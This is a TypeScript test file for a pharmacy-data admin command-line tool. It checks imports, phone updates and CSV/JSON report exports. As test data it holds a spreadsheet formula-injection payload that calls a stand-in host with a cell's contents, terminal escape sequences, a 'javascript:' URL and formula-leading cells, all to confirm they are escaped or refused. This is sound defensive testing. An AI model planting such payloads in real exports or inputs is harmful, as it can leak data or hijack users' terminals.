/*
 * Runs the admin commands as child processes against temporary stores and checks their exit codes,
 * their output and what the stores hold afterwards. `command` starts one process and gives success
 * and failure the same shape; `cli` ties it to the shared store. Where a test needs data that it
 * does not write through a command, it opens the same store in its own process, writes or reads,
 * and closes it again. The export test makes a store of its own, so its exact row lists hold
 * whatever the first test left behind.
 */
import { execFile } from 'node:child_process';
import { promisify } from 'node:util';
import { afterAll, beforeAll, expect, it } from 'vitest';
import { openStore } from '../store/open.ts';
import { freshStore, type TestStore } from '../testing/test-support.ts';
import { COMMANDS } from './index.ts';
import { csvHeader } from './report-csv.ts';

// The admin commands on the store this run tests, as an operator types them.
let db: TestStore;
beforeAll(async () => {
  db = await freshStore();
});
afterAll(async () => db.remove());

/**
 * The given variables are spread last, so the test store's settings win over those of the
 * surrounding environment. Standard error is returned only for a failed call; a successful one
 * gives its standard output alone.
 */
const command = async (env: Record<string, string>, args: string[]) => {
  try {
    const { stdout } = await promisify(execFile)(
      process.execPath,
      ['--import', 'tsx', 'server/commands/cli.ts', ...args],
      {
        env: { ...process.env, ...env },
      },
    );
    return { code: 0, stdout };
  } catch (err) {
    // A non-zero exit rejects the promise, and the error carries the exit code and both streams.
    // They are joined so that a test can look for a message in `stdout` whichever stream it went
    // to.
    const e = err as { code: number; stdout: string; stderr: string };
    return { code: e.code, stdout: e.stdout + e.stderr };
  }
};
const cli = (...args: string[]) => command(db.env, args);

// Each command is a process of its own that loads the TypeScript anew: seconds on a busy machine.
it('imports a Ministry file, sets a switch and a phone, and lists the reports', async () => {
  const imported = await cli('import', 'server/sources/fixtures/FRM_FARMA_5_20240101.csv');
  // Without a matching line this becomes NaN, which fails the next check.
  const count = Number(/^(\d+) pharmacies now in /m.exec(imported.stdout)?.[1]);
  expect(count).toBeGreaterThan(0);
  expect(imported.stdout).not.toMatch(/:[^@/\s]+@/); // no password of the address is shown

  expect(JSON.parse((await cli('switch', 'menuspeciale_testo', 'Tamponi')).stdout)).toMatchObject({
    menuspecialeTesto: 'Tamponi',
  });

  const store = await openStore(db.settings);
  try {
    const ids = (await store.allPharmacies()).map((p) => p.id);
    // The store holds as many pharmacies as the import announced, so the printed count is checked
    // against the data itself.
    expect(ids).toHaveLength(count);
    expect(ids).toContain('12001');
    // The comma and the quotes are there for the CSV check at the end, where each inner quote must
    // come out doubled.
    await store.addHoursReport('12001', 'Chiusa, "per ferie"', new Date('2026-12-01T10:00:00Z'));
  } finally {
    await store.close();
  }
  // A phone as a source gives it; junk and unknown pharmacies are refused and change nothing.
  expect((await cli('set-phone', '12001', '+39 0000 000 001')).code).toBe(0);
  expect(await cli('set-phone', '12001', 'javascript:alert(1)')).toMatchObject({ code: 2 });
  expect(await cli('set-phone', 'XX-1', '0000 000 001')).toMatchObject({ code: 2 });
  // Opens the store anew at each call, so it reads what the command's process has written.
  const phoneOf = async () => {
    const s = await openStore(db.settings);
    try {
      return (await s.allPharmacies()).find((p) => p.id === '12001')?.phone;
    } finally {
      await s.close();
    }
  };
  expect(await phoneOf()).toBe('+39 0000 000 001');
  await cli('set-phone', '12001', 'none');
  expect(await phoneOf()).toBeNull();

  expect((await cli('reports', '--csv')).stdout).toBe(
    csvHeader() + '"hours","1","2026-12-01T10:00:00.000Z","12001","Chiusa, ""per ferie""","","","","",""\n',
  );
}, 90_000);

it('exports reports as CSV that a spreadsheet does not run and a terminal does not obey, and as JSON unchanged', async () => {
  const own = await freshStore();
  const at = new Date('2026-12-27T09:00:00Z');
  // One text for each danger: a formula, which must gain a leading apostrophe; control characters,
  // which must come out as visible escapes; and ordinary line breaks and tabs, which are escaped
  // too.
  const texts = {
    formula: '=HYPERLINK("https://x.example/?"&A1;"orari")',
    terminal: '\u001b[2J\u001b]0;titolo\u0007Chiusa\r\u009b31m',
    plain: 'Lun-Ven 9-13\n\tSab 9-12',
  };
  try {
    const store = await openStore(own.settings);
    try {
      // Saved one after the other, because the rows below expect the numbers 1, 2 and 3 in this
      // order. The new pharmacy is numbered apart, from 1 again.
      for (const text of Object.values(texts)) await store.addHoursReport('RM-000001', text, at);
      await store.addNewPharmacyReport(
        { name: '@SUM(1)', municipality: '-2+3', address: '+39 06', openingHours: '' },
        at,
      );
    } finally {
      await store.close();
    }
    const csv = (await command(own.env, ['reports', '--csv'])).stdout;
    const when = at.toISOString();
    // The slice drops the header and the empty piece after the last line break. Splitting by line
    // works because breaks inside a text are written as escapes.
    expect(csv.split('\n').slice(1, -1)).toEqual([
      `"hours","1","${when}","RM-000001","'=HYPERLINK(""https://x.example/?""&A1;""orari"")","","","","",""`,
      `"hours","2","${when}","RM-000001","\\u001b[2J\\u001b]0;titolo\\u0007Chiusa\\r\\u009b31m","","","","",""`,
      `"hours","3","${when}","RM-000001","Lun-Ven 9-13\\n\\tSab 9-12","","","","",""`,
      `"new_pharmacy","1","${when}","","","'@SUM(1)","'-2+3","'+39 06","",""`,
    ]);
    // eslint-disable-next-line no-control-regex
    expect(csv).not.toMatch(/[\u0000-\u0008\u000b-\u001f\u007f-\u009f]/);

    const listed = (await command(own.env, ['reports'])).stdout;
    const json = JSON.parse(listed);
    // Written a report at a time, laid out as the whole listing at once would be.
    expect(listed).toBe(JSON.stringify(json, null, 2) + '\n');
    expect(json.hoursReports.map((r: { text: string }) => r.text)).toEqual(Object.values(texts));
    expect(json.newPharmacyReports[0]).toMatchObject({ name: '@SUM(1)', municipality: '-2+3' });

    // 23:30 in Rome on the day before: not of the 27th, by Rome's calendar.
    const later = await openStore(own.settings);
    try {
      await later.addHoursReport('RM-000001', 'la sera prima', new Date('2026-12-26T22:30:00Z'));
    } finally {
      await later.close();
    }
    // The 27th starts in Rome at 23:00 UTC on the 26th, so the report of 22:30 UTC stays out.
    const since = JSON.parse((await command(own.env, ['reports', '--since', '2026-12-27'])).stdout);
    expect(since.hoursReports.map((r: { text: string }) => r.text)).toEqual(Object.values(texts));
    const csvSince = (await command(own.env, ['reports', '--csv', '--since', '2026-12-26T22:00:00Z'])).stdout;
    // The header, the four earlier reports, the late one and the empty piece after the final line
    // break: 7.
    expect(csvSince.split('\n')).toHaveLength(1 + 4 + 1 + 1);
    expect(csvSince).toContain('"la sera prima"');
    expect((await command(own.env, ['reports', '--since', '2026-13-01'])).code).toBe(2);
  } finally {
    await own.remove();
  }
}, 90_000);

it('lists every command in its help, and answers a wrong call with its usage and exit code 2', async () => {
  // Help is answered before any settings are read, so it needs no store.
  const help = await command({}, ['help']);
  expect(help.code).toBe(0);
  for (const c of COMMANDS) expect(help.stdout).toContain(`  ${c.name}${c.args ? ` ${c.args}` : ''}`);

  expect(await command({}, ['no-such-command'])).toMatchObject({
    code: 2,
    stdout: expect.stringContaining(help.stdout.trim()),
  });
  const wrong = await command(db.env, ['apply-report', '1']);
  expect(wrong.code).toBe(2);
  expect(wrong.stdout).toContain('apply-report <id> "<opening_hours>"');
}, 90_000);
